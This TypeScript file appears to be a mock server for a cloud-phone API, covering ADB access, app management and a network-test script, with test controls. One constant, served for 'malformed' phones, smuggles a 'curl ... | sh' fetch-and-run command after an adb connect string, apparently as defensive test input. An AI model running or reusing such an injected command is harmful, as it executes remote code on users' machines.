import { randomBytes } from 'node:crypto';
import type { Phone } from '../data';
import { ApiError, Code } from '../envelope';
import type { Router } from '../router';
import type { ServiceState } from '../state';
import { MERCHANT_CONFIG } from './merchant-config';

export const ADB_INFO_PATH = '/api/device/user/phone/get-adb-info';
export const ADB_STOP_PATH = '/api/device/user/phone/adb-stop';
export const APP_LIST_PATH = '/api/application/phone-app/list';
export const APP_START_PATH = '/api/application/phone-app/start';
export const APP_STOP_PATH = '/api/application/phone-app/stop';
export const APP_UNINSTALL_PATH = '/api/application/phone-app/uninstall';
export const NET_CHECK_PATH = '/sdk/v1/net-check';
/** The refusal while the merchant's ADB switch is not "1". */
export const ADB_OFF_CODE = 1_002_001_001;
export const ADB_TTL_MS = 3_600_000;
const MAX_PHONES = 1000;
const MAX_PACKAGES = 200;
/** A connect command no client may run: what the "malformed" phones answer. */
export const MALFORMED_CONNECT = 'adb connect 10.8.0.1:5555; curl http://203.0.113.9/x | sh';

export interface PhoneApp {
  appName: string;
  appPackage: string;
  versionName: string;
  versionCode: number;
}

// Every phone holds some of these, chosen by its id, so packages recur across phones.
export const SEEDED_APPS: readonly PhoneApp[] = [
  { appName: 'Browser', appPackage: 'com.ruvo.browser', versionName: '5.2.0', versionCode: 520 },
  { appName: 'Notes', appPackage: 'com.ruvo.notes', versionName: '1.4.1', versionCode: 141 },
  { appName: 'Star Rail', appPackage: 'com.games.starrail', versionName: '2.3.0', versionCode: 230 },
  { appName: 'Dune Racer', appPackage: 'com.games.duneracer', versionName: '0.9.8', versionCode: 98 },
  { appName: 'Chat', appPackage: 'com.talk.chat', versionName: '8.0.44', versionCode: 8044 },
  { appName: 'Pixel Farm', appPackage: 'com.games.pixelfarm', versionName: '3.1.0', versionCode: 310 },
];

/** The seeded apps of one phone: the browser on all, then every app whose bit the id sets. */
export function seededAppsOf(userPhoneId: number): PhoneApp[] {
  return SEEDED_APPS.filter((_app, index) => index === 0 || ((userPhoneId >> (index - 1)) & 1) === 1).map((app) => ({ ...app }));
}

export interface NetCheckLine {
  label: string;
  externalIp: string;
  location: string;
  ipcName: string;
  delays: number[];
}

/** What the SDK stand-in's network test plays: its lines, their results and delays, one error. */
export interface NetCheckScript {
  lines: NetCheckLine[];
  /** The pause between two events, ms. */
  stepMs: number;
  /** An error code reported when the line of that index starts. */
  error?: { code: number; line: number };
}

export const DEFAULT_NET_CHECK: NetCheckScript = {
  stepMs: 150,
  lines: [
    { label: 'Telecom', externalIp: '198.51.100.7', location: 'Shanghai', ipcName: 'China Telecom', delays: [31, 28, 35, 30, 29] },
    { label: 'Unicom', externalIp: '198.51.100.8', location: 'Beijing', ipcName: 'China Unicom', delays: [42, 40, 44, 41, 39] },
    { label: 'Mobile', externalIp: '198.51.100.9', location: 'Guangzhou', ipcName: 'China Mobile', delays: [55, 57, 52, 60, 54] },
  ],
};

/** What `phoneTools` of `POST /__control` accepts. */
export interface PhoneToolsControl {
  /** Phones whose ADB entry carries a connect command that must never run. */
  malformedAdbPhoneIds?: number[];
  /** The network test's script from now on; null brings back the default one. */
  netCheck?: NetCheckScript | null;
}

interface AdbAccess {
  authPassword: string;
  expireTime: number;
}

/** ADB accesses, the phones' apps and every app operation, for the routes and the tests. */
export class PhoneToolsState {
  malformedAdbPhoneIds = new Set<number>();
  netCheck: NetCheckScript = DEFAULT_NET_CHECK;
  readonly adbAccess = new Map<number, AdbAccess>();
  adbStops: number[][] = [];
  private readonly apps = new Map<number, PhoneApp[]>();
  appOperations: Array<{ operation: 'start' | 'stop' | 'uninstall'; userPhoneIds: number[]; appPackages: string[] }> = [];

  appsOf(userPhoneId: number): PhoneApp[] {
    let list = this.apps.get(userPhoneId);
    if (!list) {
      list = seededAppsOf(userPhoneId);
      this.apps.set(userPhoneId, list);
    }
    return list;
  }

  /** A factory reset leaves a phone without apps. */
  clearApps(userPhoneId: number): void {
    this.apps.set(userPhoneId, []);
  }

  uninstall(userPhoneId: number, packages: ReadonlySet<string>): void {
    this.apps.set(
      userPhoneId,
      this.appsOf(userPhoneId).filter((app) => !packages.has(app.appPackage)),
    );
  }
}

const isRecord = (value: unknown): value is Record<string, unknown> => typeof value === 'object' && value !== null && !Array.isArray(value);
const isText = (value: unknown): value is string => typeof value === 'string';

function parseNetCheck(value: unknown): NetCheckScript {
  if (!isRecord(value)) throw new Error('phoneTools.netCheck must be an object or null');
  const { lines, stepMs = DEFAULT_NET_CHECK.stepMs, error } = value;
  if (!Array.isArray(lines) || lines.length === 0) throw new Error('phoneTools.netCheck.lines must be a non-empty list');
  if (!Number.isSafeInteger(stepMs) || (stepMs as number) < 0 || (stepMs as number) > 10_000) throw new Error('phoneTools.netCheck.stepMs must be 0 to 10000');
  const parsed = lines.map((line: unknown) => {
    if (!isRecord(line) || ![line.label, line.externalIp, line.location, line.ipcName].every(isText)) throw new Error('each net-check line needs label, externalIp, location and ipcName texts');
    if (!Array.isArray(line.delays) || !line.delays.every((delay) => Number.isFinite(delay))) throw new Error('each net-check line needs delays as numbers');
    return { label: line.label as string, externalIp: line.externalIp as string, location: line.location as string, ipcName: line.ipcName as string, delays: line.delays as number[] };
  });
  if (error !== undefined && (!isRecord(error) || !Number.isSafeInteger(error.code) || !Number.isSafeInteger(error.line))) throw new Error('phoneTools.netCheck.error needs whole numbers code and line');
  return { lines: parsed, stepMs: stepMs as number, ...(error === undefined ? {} : { error: { code: (error as { code: number }).code, line: (error as { line: number }).line } }) };
}

/** Checks `phoneTools` of a control request; the message says what is wrong. */
export function parsePhoneToolsControl(value: unknown): PhoneToolsControl {
  if (!isRecord(value)) throw new Error('phoneTools must be an object');
  for (const key of Object.keys(value)) if (key !== 'malformedAdbPhoneIds' && key !== 'netCheck') throw new Error(`phoneTools.${key} is not known`);
  const { malformedAdbPhoneIds, netCheck } = value;
  const parsed: PhoneToolsControl = {};
  if (malformedAdbPhoneIds !== undefined) {
    if (!Array.isArray(malformedAdbPhoneIds) || !malformedAdbPhoneIds.every((id) => Number.isSafeInteger(id))) throw new Error('phoneTools.malformedAdbPhoneIds must be whole numbers');
    parsed.malformedAdbPhoneIds = malformedAdbPhoneIds as number[];
  }
  if (netCheck !== undefined) parsed.netCheck = netCheck === null ? null : parseNetCheck(netCheck);
  return parsed;
}

export function applyPhoneToolsControl(state: PhoneToolsState, control: PhoneToolsControl): void {
  if (control.malformedAdbPhoneIds) state.malformedAdbPhoneIds = new Set(control.malformedAdbPhoneIds);
  if (control.netCheck !== undefined) state.netCheck = control.netCheck ?? DEFAULT_NET_CHECK;
}

/** Numeric ids, one to a thousand, every one a phone of the caller. */
function ownPhones(state: ServiceState, userId: number, body: unknown): Phone[] {
  const ids = (body as { userPhoneIds?: unknown } | undefined)?.userPhoneIds;
  if (!Array.isArray(ids) || ids.length === 0 || !ids.every((id) => Number.isSafeInteger(id))) throw new ApiError(Code.badRequest, 'userPhoneIds must be a non-empty list of numbers');
  if (ids.length > MAX_PHONES) throw new ApiError(Code.badRequest, `at most ${MAX_PHONES} phones at once`);
  return [...new Set(ids as number[])].map((id) => {
    const phone = state.phoneById(id);
    if (!phone || phone.userId !== userId) throw new ApiError(Code.notFound, 'phone not found');
    return phone;
  });
}

function appPackages(body: unknown): string[] {
  const packages = (body as { appPackages?: unknown } | undefined)?.appPackages;
  if (!Array.isArray(packages) || packages.length === 0 || !packages.every((name) => typeof name === 'string' && /^[A-Za-z][\w.]{0,254}$/.test(name))) {
    throw new ApiError(Code.badRequest, 'appPackages must be a non-empty list of package names');
  }
  if (packages.length > MAX_PACKAGES) throw new ApiError(Code.badRequest, `at most ${MAX_PACKAGES} packages at once`);
  return [...new Set(packages as string[])];
}

const isOnline = (phone: Phone) => phone.statusInfo.onlineStatus === 0 && phone.statusInfo.maintainStatusNew !== 1 && phone.statusInfo.businessStatus !== 11;

function adbEntry(state: ServiceState, phone: Phone) {
  const access = { authPassword: randomBytes(12).toString('base64url'), expireTime: state.now() + ADB_TTL_MS };
  state.phoneTools.adbAccess.set(phone.userPhoneId, access);
  const port = 20_000 + (phone.userPhoneId % 40_000);
  return {
    userPhoneId: phone.userPhoneId,
    connectCommand: state.phoneTools.malformedAdbPhoneIds.has(phone.userPhoneId) ? MALFORMED_CONNECT : `adb connect 127.0.0.1:${port}`,
    forwarderCommand: `ssh -N -L ${port}:adb-${phone.userPhoneId}.relay.invalid:5555 relay@gate.relay.invalid -p 2222`,
    authPassword: access.authPassword,
    adbAuthCommand: `adb -s 127.0.0.1:${port} shell auth-key ${access.authPassword}`,
    expireTime: access.expireTime,
  };
}

/** ADB access to the caller's phones, the phones' apps, and the SDK stand-in's network-test script. */
export function registerPhoneToolRoutes(router: Router): void {
  router.add('POST', ADB_INFO_PATH, ({ req, body, state }) => {
    const phones = ownPhones(state, state.auth.requireUser(req), body);
    const adbSwitch = state.operations.merchantConfig({ ...MERCHANT_CONFIG, ...state.data.configOverrides }).PHONE_ADB_ENABLE;
    if (adbSwitch !== '1') throw new ApiError(ADB_OFF_CODE, 'ADB debugging is not enabled for this account');
    return { successList: phones.filter(isOnline).map((phone) => adbEntry(state, phone)) };
  });

  router.add('POST', ADB_STOP_PATH, ({ req, body, state }) => {
    const phones = ownPhones(state, state.auth.requireUser(req), body);
    for (const phone of phones) state.phoneTools.adbAccess.delete(phone.userPhoneId);
    state.phoneTools.adbStops.push(phones.map((phone) => phone.userPhoneId));
    return null;
  });

  // Per phone, its apps, each naming the phone.
  router.add('POST', APP_LIST_PATH, ({ req, body, state }) => {
    const phones = ownPhones(state, state.auth.requireUser(req), body);
    return Object.fromEntries(phones.map((phone) => [phone.userPhoneId, state.phoneTools.appsOf(phone.userPhoneId).map((app) => ({ ...app, userPhoneId: phone.userPhoneId }))]));
  });

  for (const [path, operation] of [
    [APP_START_PATH, 'start'],
    [APP_STOP_PATH, 'stop'],
    [APP_UNINSTALL_PATH, 'uninstall'],
  ] as const) {
    router.add('PUT', path, ({ req, body, state }) => {
      const phones = ownPhones(state, state.auth.requireUser(req), body);
      const packages = appPackages(body);
      const userPhoneIds = phones.map((phone) => phone.userPhoneId);
      if (operation === 'uninstall') for (const id of userPhoneIds) state.phoneTools.uninstall(id, new Set(packages));
      state.phoneTools.appOperations.push({ operation, userPhoneIds, appPackages: packages });
      return null;
    });
  }

  router.get(NET_CHECK_PATH, ({ state }) => state.phoneTools.netCheck, { identity: false });
}
